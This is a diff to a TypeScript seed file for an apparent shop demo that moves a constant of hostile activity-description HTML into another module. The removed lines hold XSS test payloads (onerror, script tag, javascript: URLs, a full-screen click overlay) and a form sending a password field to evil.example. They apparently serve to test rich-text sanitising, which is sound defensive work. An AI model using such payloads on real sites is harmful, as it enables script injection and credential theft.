@@ -11,6 +11,7 @@ import { localDateTime } from './orderState';
 import { FILES_PATH } from './files';
 import { banner } from './pictures';
 import { DEMO_SHOP_ID, OTHER_SHOP_ID, SEED_ORIGIN } from './seed';
+import { HOSTILE_CONTENT } from './activityContent';
 
 export interface CouponRecord {
   couponId: number;
@@ -63,17 +64,9 @@ export interface MarketingHooks {
 
 /** The activity the platform keeps for its own use; the client never lists it. */
 export const HIDDEN_ACTIVITY_ID = 14;
-/** An activity whose description tries every trick a rich-text view must not fall for. */
+/** The activity with the hostile description. */
 export const HOSTILE_ACTIVITY_ID = 5;
 export const ENDED_ACTIVITY_ID = 12;
-
-export const HOSTILE_CONTENT =
-  '<p>满减狂欢<img src="x" onerror="window.__hacked=1"></p>' +
-  '<script>window.__hacked=1</script>' +
-  '<a href="javascript:window.__hacked=1">立即查看</a>' +
-  '<iframe src="javascript:window.__hacked=1"></iframe>' +
-  '<form action="https://evil.example/"><input name="pwd"></form>' +
-  '<p style="position:fixed;inset:0" onclick="window.__hacked=1">活动细则以平台公告为准</p>';
 
 const seedUrl = (name: string): string => SEED_ORIGIN + FILES_PATH + name;
 const TWO_DECIMALS = /^\d+(\.\d{1,2})?$/;
